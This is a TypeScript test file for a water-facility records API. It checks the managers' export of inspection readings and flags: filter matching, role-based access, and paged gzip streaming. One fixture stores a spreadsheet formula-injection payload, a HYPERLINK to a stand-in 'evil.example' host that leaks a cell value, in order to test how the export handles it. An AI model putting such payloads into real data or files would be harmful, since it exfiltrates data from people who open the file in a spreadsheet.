// The reports' export with readings: the same records as the reports for the same filters, each
// with the readings of its form as stored and its flags, for the manager of their operators only,
// read from the database a page at a time while the answer goes out.
import { gunzipSync } from 'node:zlib';
import type { Kysely } from 'kysely';
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import type { ExportRow } from '@korvel/api';
import type { Database } from '../src/db/schema.js';
import { deviceDateTime } from '../src/lib/dates.js';
import { exportLines } from '../src/services/record_export.js';
import {
  addSecondManager,
  bearer,
  buildTestApp,
  jpeg,
  multipart,
  openStore,
  withReadings,
  type Part,
  type TestApp,
} from './helpers.js';

let t: TestApp;
let db: Kysely<Database>;
const token = { op1: '', op4: '', manager: '', manager2: '' };
const ids = { clearWater: 0, wellPump: 0, otherManagers: 0 };
const allDates = 'from_date=2000-01-01&to_date=2100-01-01';

/** Stores a daily record of the form and answers its id (the newest in the operator's list). */
async function store(
  postName: string,
  facility: string,
  parts: Part[],
  who = token.op1,
  at = new Date(),
): Promise<number> {
  const path = `record/daily/${postName}/${facility}`;
  const { payload, headers } = multipart(
    withReadings(path, [
      { name: 'dropdown', value: facility },
      { name: 'submitted_datetime', value: deviceDateTime(at) },
      ...parts,
    ]),
  );
  const res = await t.app.inject({
    method: 'POST',
    url: `/api/v1/${path}`,
    payload,
    headers: { ...headers, ...bearer(who) },
  });
  expect(res.statusCode, res.body).toBe(200);
  const list = await t.app.inject({
    url: `/api/v1/record/operator/daily/${postName}?${allDates}`,
    headers: bearer(who),
  });
  return Math.max(
    ...list.json<{ data: { record_id: string }[] }>().data.map((r) => Number(r.record_id)),
  );
}

const exportOf = (query: string, who: string | null = token.manager, more = {}) =>
  t.app.inject({
    url: `/api/v1/record/manager/export?${query}`,
    headers: { ...(who === null ? {} : bearer(who)), ...more },
  });

const rowsOf = (body: string): ExportRow[] =>
  body
    .split('\n')
    .filter((line) => line !== '')
    .map((line) => JSON.parse(line) as ExportRow);

async function exported(query: string, who = token.manager): Promise<ExportRow[]> {
  const res = await exportOf(query, who);
  expect(res.statusCode, res.body).toBe(200);
  expect(res.headers['content-type']).toBe('application/x-ndjson; charset=utf-8');
  return rowsOf(res.body);
}

async function reported(query: string): Promise<string[]> {
  const res = await t.app.inject({
    url: `/api/v1/record/manager?${query}`,
    headers: bearer(token.manager),
  });
  expect(res.statusCode, res.body).toBe(200);
  return res.json<{ data: { record_id: string }[] }>().data.map((r) => r.record_id);
}

beforeAll(async () => {
  t = await buildTestApp();
  db = openStore(t);
  await addSecondManager(db);
  token.op1 = await t.login('operator1', 'operator');
  token.op4 = await t.login('operator4', 'operator');
  token.manager = await t.login('manager', 'manager');
  token.manager2 = await t.login('manager2', 'manager');
  // Turbidity 12 at the clear water reservoir: outside the national limit; kept as typed.
  ids.clearWater = await store('clearwaterreservoir', 'CR-01', [
    { name: 'turbidity', value: '12.0' },
    { name: 'ph', value: '7.20' },
    { name: 'iron', value: '0.1' },
    { name: 'manganese', value: '0.1' },
    { name: 'frc', value: '0.5' },
    { name: 'frc_sampling_image', file: jpeg('sampling'), filename: 'sampling.jpg' },
    { name: 'frc_test_image', file: jpeg('test'), filename: 'test.jpg' },
  ]);
  ids.wellPump = await store('wellpump', 'WP-01', [
    { name: 'voltage', value: '230' },
    { name: 'color', value: '=HYPERLINK("http://evil.example/?x="&A1,"Open")' },
    { name: 'flowrate_image', file: jpeg('flow'), filename: 'flow.jpg' },
  ]);
  ids.otherManagers = await store('wellpump', 'WP-01', [], token.op4);
});

afterAll(async () => {
  await db.destroy();
  await t.close();
});

describe('the rows', () => {
  // Every filter of the reports, alone and together: the export holds the same records in the
  // same order as the reports' list for the same query.
  test.each([
    ['every record', allDates],
    ['no dates at all', ''],
    ['one type', `${allDates}&facility_type=CR`],
    ['one frequency', `${allDates}&frequency_type=others`],
    ['one operator', `${allDates}&operator_id=2`],
    ['pending only', `${allDates}&status=pending`],
    ['one facility', `${allDates}&facility_identifier=WP-01`],
    ['outside limits only', `${allDates}&flagged=1`],
    ['a day with nothing', 'from_date=2001-01-01&to_date=2001-01-01'],
    ['several at once', `${allDates}&facility_type=wp&frequency_type=daily&status=pending`],
  ])('match the reports: %s', async (_case, query) => {
    const listed = await reported(query);
    const rows = await exported(query);
    expect(rows.map((row) => row.record_id)).toEqual(listed);
    if (query.includes('flagged=1')) expect(listed).toContain(String(ids.clearWater));
  });

  test('carry the readings of their form as stored, and only those', async () => {
    const rows = await exported(allDates);
    const clearWater = rows.find((row) => row.record_id === String(ids.clearWater));
    expect(clearWater).toMatchObject({
      record_kind: 'inspection',
      category: 'clearwaterreservoir',
      frequency_type: 'daily',
      facility_identifier: 'CR-01',
    });
    // Trailing zeros kept: the readings are texts as typed, never numbers.
    expect(clearWater?.readings).toMatchObject({ turbidity: '12.0', ph: '7.20' });
    const wellPump = rows.find((row) => row.record_id === String(ids.wellPump));
    expect(wellPump?.readings.color).toBe('=HYPERLINK("http://evil.example/?x="&A1,"Open")');
    // The envelope's parts (facility, time, position) are no readings.
    for (const row of [clearWater, wellPump]) {
      expect(Object.keys(row?.readings ?? {})).not.toContain('dropdown');
      expect(Object.keys(row?.readings ?? {})).not.toContain('submitted_datetime');
    }
    const repair = rows.find((row) => row.record_kind !== 'inspection');
    expect(repair?.readings).toEqual({});
  });

  test('carry the flags the server stored', async () => {
    const rows = await exported(`${allDates}&facility_type=CR`);
    const flagged = rows.find((row) => row.record_id === String(ids.clearWater));
    expect(flagged?.flags).toEqual([
      { name: 'turbidity', value: 12, low: null, high: 5, source: 'national' },
    ]);
  });
});

describe('who may export', () => {
  test.each([
    ['no session', null, 401],
    ['an operator', 'op1', 403],
  ] as const)('%s is refused', async (_case, who, status) => {
    const res = await exportOf(allDates, who === null ? null : token[who]);
    expect(res.statusCode).toBe(status);
    expect(res.json<{ message: string }>().message).not.toBe('');
  });

  test('a manager sees only their operators’ records', async () => {
    const mine = (await exported(allDates)).map((row) => row.record_id);
    const theirs = (await exported(allDates, token.manager2)).map((row) => row.record_id);
    expect(theirs).toEqual([String(ids.otherManagers)]);
    expect(mine).not.toContain(String(ids.otherManagers));
    expect(mine).toContain(String(ids.wellPump));
  });

  test('a filter the reports refuse is refused before anything is streamed', async () => {
    const res = await exportOf(
      'facility_type=XX&frequency_type=hourly&status=lost',
      token.manager,
      {
        'accept-language': 'en',
      },
    );
    expect(res.statusCode).toBe(400);
    expect(res.headers['content-type']).toMatch(/^application\/json/);
    expect(res.json<{ errors: string[] }>().errors).toHaveLength(3);
  });
});

describe('a year of records', () => {
  const year = 'from_date=2024-01-01&to_date=2024-12-31';

  beforeAll(async () => {
    const res = await t.app.inject({
      method: 'POST',
      url: '/__test__/records/bulk',
      payload: { username: 'operator1', count: 2100, fromDate: '2024-01-01', toDate: '2024-12-31' },
    });
    expect(res.statusCode, res.body).toBe(200);
  });

  test('streams every record of the year, compressed when the client takes it so', async () => {
    const res = await exportOf(year, token.manager, { 'accept-encoding': 'gzip' });
    expect(res.statusCode).toBe(200);
    expect(res.headers['content-encoding']).toBe('gzip');
    // Sent as it is made: no length known beforehand.
    expect(res.headers['content-length']).toBeUndefined();
    const rows = rowsOf(gunzipSync(res.rawPayload).toString('utf8'));
    expect(rows).toHaveLength(2100);
    expect(rows.map((row) => row.record_id)).toEqual(await reported(year));
  });

  test('is read a page at a time, each page only once the one before was taken', async () => {
    const manager = await db
      .selectFrom('users')
      .select('id')
      .where('username', '=', 'manager')
      .executeTakeFirstOrThrow();
    const lines = exportLines(db, { managerId: manager.id, fromDate: '2000-01-01' }, 500);
    const first = await lines.next();
    if (first.done === true) throw new Error('the export had no first page');
    const firstPage: string = first.value;
    expect(rowsOf(firstPage)).toHaveLength(500);
    // Stored after the first page went out, and older than every record: the last page has it,
    // which it could not if the pages had been read before the first was taken.
    const late = await store('wellpump', 'WP-01', [], token.op1, new Date(2000, 0, 2, 8));
    const rest: string[] = [];
    for await (const page of lines) rest.push(page);
    expect(rest.length).toBeGreaterThan(3);
    const lastRows = rowsOf(rest.at(-1) ?? '');
    expect(lastRows.at(-1)?.record_id).toBe(String(late));
    const all = [firstPage, ...rest].flatMap((page) => rowsOf(page));
    expect(new Set(all.map((row) => row.record_id)).size).toBe(all.length);
  });
});
